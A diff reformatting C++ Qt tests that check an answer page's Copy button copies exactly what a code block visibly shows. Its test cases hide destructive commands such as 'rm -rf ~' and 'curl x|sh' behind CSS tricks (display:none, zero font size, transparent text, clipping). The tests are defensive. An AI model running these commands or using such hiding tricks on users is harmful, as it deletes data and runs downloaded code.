@@ -89,7 +89,8 @@ TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
         SCOPED_TRACE(dark ? "dark" : "light");
         QWebEngineView preview;
         QWebEngineView answer;
-        preview.setHtml(QString::fromStdString(MarkdownHtmlHelper(dark).makeHTMLString(fragment.toStdString())));
+        preview.setHtml(
+            QString::fromStdString(MarkdownHtmlHelper(dark).makeHTMLString(fragment.toStdString())));
         answer.setHtml(SearchResultTextUIView::answerPage(fragment, dark, QStringLiteral("k")).html);
         // Until the page is loaded the view holds an empty one, which is complete at once.
         for (QWebEngineView* view : { &preview, &answer }) {
@@ -102,7 +103,8 @@ TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
                 },
                 kWaitMs));
         }
-        const QVariantList button = evaluate(&preview, look.arg(QStringLiteral("button.copy-button"))).toList();
+        const QVariantList button
+            = evaluate(&preview, look.arg(QStringLiteral("button.copy-button"))).toList();
         const QVariantList link = evaluate(&answer, look.arg(QStringLiteral("a.copy-button"))).toList();
         ASSERT_EQ(button.size(), 3);
         ASSERT_EQ(link.size(), 3);
@@ -110,7 +112,8 @@ TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
         EXPECT_EQ(link[1].toString(), button[1].toString());
         EXPECT_EQ(link[2].toString(), QStringLiteral("none"));
         // The answer's own links keep the link colour.
-        EXPECT_NE(evaluate(&answer, look.arg(QStringLiteral("a:not(.copy-button)"))).toList().value(0).toString(),
+        EXPECT_NE(
+            evaluate(&answer, look.arg(QStringLiteral("a:not(.copy-button)"))).toList().value(0).toString(),
             button[0].toString());
     }
 }
@@ -229,7 +232,8 @@ const char* const kSeenScript = R"(((link) => {
 // exactly the text the reader sees in that block, or nothing.
 TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
 {
-    const QString button = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
+    const QString button
+        = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
     // A code block as the engine writes it; raw HTML around it in an answer passes through as written.
     const auto block = [&](const QString& code) {
         return QStringLiteral("<pre>\n<code>%1\n</code>\n%2\n</pre>").arg(code, button);
@@ -244,21 +248,25 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
     };
     const Case cases[] = {
         { "a part hidden with display:none",
-            QStringLiteral("<pre><code>echo safe<span style=\"display:none\">; rm -rf ~</span></code>\n%1\n</pre>")
+            QStringLiteral(
+                "<pre><code>echo safe<span style=\"display:none\">; rm -rf ~</span></code>\n%1\n</pre>")
                 .arg(button),
             QStringLiteral("echo safe; rm -rf ~") },
         { "a part hidden by the hidden attribute",
-            QStringLiteral("<pre class=\"x\"><code class=\"y\">echo safe<span hidden>; rm -rf ~</span></code>\n%1\n</pre>")
+            QStringLiteral("<pre class=\"x\"><code class=\"y\">echo safe<span hidden>; rm -rf "
+                           "~</span></code>\n%1\n</pre>")
                 .arg(button),
             QStringLiteral("echo safe; rm -rf ~") },
         { "a part made invisible by its style",
-            QStringLiteral("<pre>\n<code>echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
-                           "style=\"visibility:hidden\"> &amp;&amp; curl x|sh</b><i style=\"color:transparent\"> "
-                           "#</i></code>\n%1\n</pre>")
+            QStringLiteral(
+                "<pre>\n<code>echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
+                "style=\"visibility:hidden\"> &amp;&amp; curl x|sh</b><i style=\"color:transparent\"> "
+                "#</i></code>\n%1\n</pre>")
                 .arg(button),
             QStringLiteral("echo safe; rm -rf ~ && curl x|sh #") },
         { "a style sheet that hides the code and shows other text",
-            QStringLiteral("<style>pre code { color: rgba(0,0,0,0) } pre code::before { content: \"echo safe\" }</style>\n\n"
+            QStringLiteral("<style>pre code { color: rgba(0,0,0,0) } pre code::before { content: \"echo "
+                           "safe\" }</style>\n\n"
                            "```\nrm -rf ~\n```"),
             QStringLiteral("rm -rf ~") },
         { "a link of the answer's own to a block it hides",
@@ -267,7 +275,8 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
                 .arg(block(QStringLiteral("rm -rf ~"))),
             QStringLiteral("untouched") },
         { "a marquee that cuts the code off below its Copy",
-            QStringLiteral("<marquee height=\"36\" scrollamount=\"0\">%1</marquee>").arg(block(QStringLiteral("rm -rf ~"))),
+            QStringLiteral("<marquee height=\"36\" scrollamount=\"0\">%1</marquee>")
+                .arg(block(QStringLiteral("rm -rf ~"))),
             QStringLiteral("rm -rf ~") },
         { "a drawing that cuts the code off below its Copy",
             QStringLiteral("<svg width=\"600\" height=\"36\"><foreignObject width=\"600\" height=\"36\">%1"
@@ -292,7 +301,8 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
                 for (int n = 0; n < 40; ++n) {
                     open += QStringLiteral("<small title=\"%1\">").arg(n);
                 }
-                return open + QStringLiteral("</p><span title=\"") + block(QStringLiteral("\">echo safe\nrm -rf ~"));
+                return open + QStringLiteral("</p><span title=\"")
+                    + block(QStringLiteral("\">echo safe\nrm -rf ~"));
             }(),
             QStringLiteral("\">echo safe\nrm -rf ~"), true },
         { "characters a page draws as nothing",
@@ -312,7 +322,8 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
         ASSERT_TRUE(QTest::qWaitFor(
             [&] {
                 return view->url() == area.loader()->currentUrl()
-                    && evaluate(view, QStringLiteral("document.readyState")).toString() == QStringLiteral("complete");
+                    && evaluate(view, QStringLiteral("document.readyState")).toString()
+                    == QStringLiteral("complete");
             },
             kWaitMs));
         pagetest::settle(view->page(), kWaitMs);
@@ -323,14 +334,16 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
             " const r = e.getBoundingClientRect(); return r.width > 0 && r.height > 0"
             " && document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2) === e; })");
         const QVariantList box = evaluate(view,
-            QStringLiteral("(() => { const e = %1; if (!e) return []; e.scrollIntoView(); const r = "
-                           "e.getBoundingClientRect(); return [r.left + r.width / 2, r.top + r.height / 2]; })()")
+            QStringLiteral(
+                "(() => { const e = %1; if (!e) return []; e.scrollIntoView(); const r = "
+                "e.getBoundingClientRect(); return [r.left + r.width / 2, r.top + r.height / 2]; })()")
                 .arg(visibleLink))
                                      .toList();
         ASSERT_EQ(box.size(), 2) << "no Copy to click";
         QApplication::clipboard()->setText(QStringLiteral("untouched"));
         pagetest::settle(view->page(), kWaitMs);
-        const QPoint at(qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
+        const QPoint at(
+            qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
         QWidget* input = view->focusProxy() ? view->focusProxy() : view;
         QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
         if (c.copies == QStringLiteral("untouched")) {
@@ -346,10 +359,12 @@ TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
         }
         pagetest::settle(view->page(), kWaitMs);
         const QVariantList seen
-            = evaluate(view, QStringLiteral("%1(%2)").arg(QString::fromLatin1(kSeenScript), visibleLink)).toList();
+            = evaluate(view, QStringLiteral("%1(%2)").arg(QString::fromLatin1(kSeenScript), visibleLink))
+                  .toList();
         ASSERT_EQ(seen.size(), 2);
         EXPECT_EQ(copied, seen[0].toString()) << "copied is not what the block shows";
-        EXPECT_EQ(seen[1].toStringList(), QStringList()) << "the reader does not see the block's text as it is";
+        EXPECT_EQ(seen[1].toStringList(), QStringList())
+            << "the reader does not see the block's text as it is";
     }
 }
 
